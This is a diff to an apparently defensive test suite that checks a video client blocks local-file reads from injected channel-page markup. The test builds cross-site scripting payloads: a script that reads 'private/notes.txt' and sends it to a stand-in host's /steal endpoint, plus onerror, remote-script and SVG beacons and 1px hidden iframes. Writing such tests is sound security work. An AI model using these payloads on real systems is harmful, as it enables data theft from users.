@@ -13,7 +13,7 @@ import urllib.parse
 from fixture import site_module as SiteModule
 from layout import title_link_box
 from test_playback import FILES, VideoTest, title_row
-from virtual_desktop import wait_for
+from virtual_desktop import DesktopError, wait_for
 
 SECRET = "SECRET-NOTES-7f3a"
 HOST = "tv.example"
@@ -23,10 +23,10 @@ GRACE_SECONDS = 2.0
 
 
 def flash_line_with(page, markup):
-    """The channel page with markup put at the start of its flash line."""
+    """The channel page with markup put at the end of its flash line."""
     lines = page.split(b"\r\n")
     at = next(i for i, line in enumerate(lines) if b'"application/x-shockwave-flash"' in line)
-    lines[at] = markup.encode() + lines[at]
+    lines[at] = lines[at] + markup.encode()
     return b"\r\n".join(lines)
 
 
@@ -115,18 +115,23 @@ class LocalPagesShutTest(VideoTest):
                 _, link, _ = self.site.channels(0)[row]
                 page = SiteModule().ChannelPage(HOST, row)
                 self.site.override(url=link, body=flash_line_with(
-                    page, '<iframe src="%s" width="10" height="10"></iframe>' % frame_url))
+                    page, '<iframe src="%s" style="position:absolute;width:1px;height:1px"></iframe>' % frame_url))
                 x, y, _, h = title_link_box(row)
                 self.click_client(window, x + 5, y + h // 2)
-                wanted = ["%s.%s" % (k, w) for k in kinds for w in ("file", "missing")]
-                wait_for(lambda: all(k in self.reports() for k in wanted), timeout=30,
-                         what="the frame's reports, so far %r" % (self.reports(),))
+                # A frame's load event may never come for a refused load.
+                wanted = ["%s.%s" % (k, w) for k in kinds if k != "iframe" for w in ("file", "missing")]
+                try:
+                    wait_for(lambda: all(k in self.reports() for k in wanted), timeout=30,
+                             what="the frame's reports")
+                except DesktopError:
+                    self.fail("the frame reported only %r" % self.reports())
+                time.sleep(GRACE_SECONDS)
                 got = self.reports()
                 for kind in kinds:
                     # Nothing comes back, and a file that is there looks
                     # exactly like one that is not.
-                    self.assertEqual(got[kind + ".file"], got[kind + ".missing"], (kind, got))
-                    self.assertNotIn(SECRET, got[kind + ".file"])
+                    self.assertEqual(got.get(kind + ".file"), got.get(kind + ".missing"), (kind, got))
+                    self.assertNotIn(SECRET, got.get(kind + ".file", ""))
                 self.assertIn(got["xhr.file"], ("refused", "0:"))
                 self.assertEqual(got["fetch.file"], "refused")
                 self.assert_nothing_left()
@@ -138,7 +143,7 @@ class LocalPagesShutTest(VideoTest):
         attack = (
             "<script>var x=new XMLHttpRequest();x.open('GET','private/notes.txt',false);x.send();"
             "new Image().src='http://%s/steal?'+encodeURIComponent(x.responseText)</script>"
-            "<img src=\"http://%s/none.png\" width=1 height=1 "
+            "<img src=\"http://%s/none.png\" style=\"position:absolute;width:1px;height:1px\" "
             "onerror=\"new Image().src='http://%s/steal2'\">"
             "<script src=\"http://%s/evil.js\"></script>"
             "<svg><script>new Image().src='http://%s/steal3'</script></svg>"
@@ -151,10 +156,7 @@ class LocalPagesShutTest(VideoTest):
         window.wait_title(title)
         # The channel plays as ever: its embed is read as data.
         _, _, palette = next(f for f in FILES if f[0] == "webm")
-        try:
-            self.watch_colours(window, palette)
-        finally:
-            print(app.log())
+        self.watch_colours(window, palette)
         wait_for(lambda: any(e["url"].endswith("/none.png") and e["end"] for e in self.site.log()),
                  what="the picture whose error handler would have run")
         time.sleep(GRACE_SECONDS)
